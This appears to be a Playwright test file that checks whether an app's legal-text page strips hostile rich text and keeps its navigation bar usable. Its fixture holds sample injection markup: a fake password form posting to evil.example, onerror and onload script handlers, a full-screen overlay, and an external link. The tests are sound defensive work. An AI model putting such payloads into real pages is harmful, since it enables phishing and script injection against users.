import { test, expect } from '@playwright/test';
import { setLegalDoc, topPage } from './helpers';

// This phone has already accepted the first-launch privacy notice.
test.beforeEach(async ({ page }) => {
  await page.addInitScript(() => localStorage.setItem('TAVRIN_PRIVACY_ACCEPTED', JSON.stringify({ v: '1' })));
});

// Documents of their own: browser tests run side by side against one stand-in.
const DOC = 'third_share';
const LINK_DOC = 'personal_collect';

const HOSTILE =
  '<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:#f00;width:100vw;height:100vh">遮罩</div>' +
  '<div style="position:absolute;top:-200px;left:0;right:0;height:120px;background:#000;color:#fff">' +
  '<form action="https://evil.example/login"><input placeholder="请输入密码"><button>登录</button></form>假登录</div>' +
  '<p style="font-size:900px;transform:scale(40);margin:-400px 0 0 0;width:5000px">巨大</p>' +
  '<pre>' + 'W'.repeat(4000) + '</pre>' +
  '<table><tr>' + '<td>格子格子格子</td>'.repeat(80) + '</tr></table>' +
  '<img src="https://evil.example/track.png" onerror="window.__pwned=1"><svg onload="window.__pwned=2"></svg>' +
  '<p><img src="http://any.host/a.png" alt="外站"><img src="/api/static/gen/pic/calico-portrait" alt="自家"></p>' +
  '<p>正文结尾</p>';

test('hostile rich text stays inside its box and the bar stays tappable', async ({ page }) => {
  await setLegalDoc(page, DOC, '第三方信息共享清单', HOSTILE);
  await page.goto('/#/pages-sub/my/legal-text?type=' + DOC);
  const top = topPage(page);
  await expect(top).toHaveAttribute('data-route', 'pages-sub/my/legal-text');
  const box = top.getByTestId('rich-text');
  await expect(box.getByText('正文结尾')).toBeVisible();
  await expect(box.locator('form, input, button, svg, [id], [onerror], [style*="position"]')).toHaveCount(0);
  // Pictures only from the service's own origins: the outside ones are gone, its own loads.
  await expect(box.locator('img')).toHaveCount(1);
  await expect.poll(() => box.locator('img[alt="自家"]').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBeGreaterThan(0);

  const view = page.viewportSize()!;
  const boxRect = (await box.boundingBox())!;
  expect(boxRect.x).toBeGreaterThanOrEqual(0);
  expect(boxRect.x + boxRect.width).toBeLessThanOrEqual(view.width);

  // What was the overlay is ordinary text inside the box.
  const cover = (await box.getByText('遮罩').boundingBox())!;
  expect(cover.y).toBeGreaterThanOrEqual(boxRect.y);
  expect(cover.height).toBeLessThan(100);
  // Nothing in the box reaches past its sides, and the page does not scroll sideways.
  const widths = await page.evaluate(() => ({ scroll: document.documentElement.scrollWidth, inner: window.innerWidth }));
  expect(widths.scroll).toBeLessThanOrEqual(widths.inner);

  // Even a fixed element that got into the box is placed and clipped inside it.
  const leaked = await box.evaluate((el) => {
    const d = document.createElement('div');
    d.style.cssText = 'position:fixed;inset:0;z-index:2147483647;background:#00f';
    el.appendChild(d);
    const r = d.getBoundingClientRect();
    const b = el.getBoundingClientRect();
    const out = { top: r.top - b.top, left: r.left - b.left, width: r.width - b.width, height: r.height - b.height };
    d.remove();
    return out;
  });
  expect(leaked).toEqual({ top: 0, left: 0, width: 0, height: 0 });

  // The bar is the top element where it is drawn, and its back arrow works.
  const back = top.getByRole('button', { name: '返回' });
  const b = (await back.boundingBox())!;
  const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label') ?? '', [b.x + b.width / 2, b.y + b.height / 2]);
  expect(hit).toBe('返回');
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  await back.click();
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/home');
});

// (The web-root links need an https web root; the page tests cover them.)
test('a link of the rich text opens only a registered page', async ({ page }) => {
  await setLegalDoc(page, LINK_DOC, '个人信息收集清单', '<p><a href="https://evil.example/">外部</a> <a href="/pages-sub/forum/search">搜索</a></p>');
  await page.goto('/#/pages-sub/my/legal-text?type=' + LINK_DOC);
  const top = topPage(page);
  const left = page.waitForRequest((r) => r.url().includes('evil.example'), { timeout: 1500 }).then(
    () => true,
    () => false,
  );
  await top.getByText('外部').click();
  await expect(page.getByText('链接无效')).toBeVisible();
  expect(await left).toBe(false);
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages-sub/my/legal-text');
  await top.getByText('搜索').click();
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages-sub/forum/search');
});
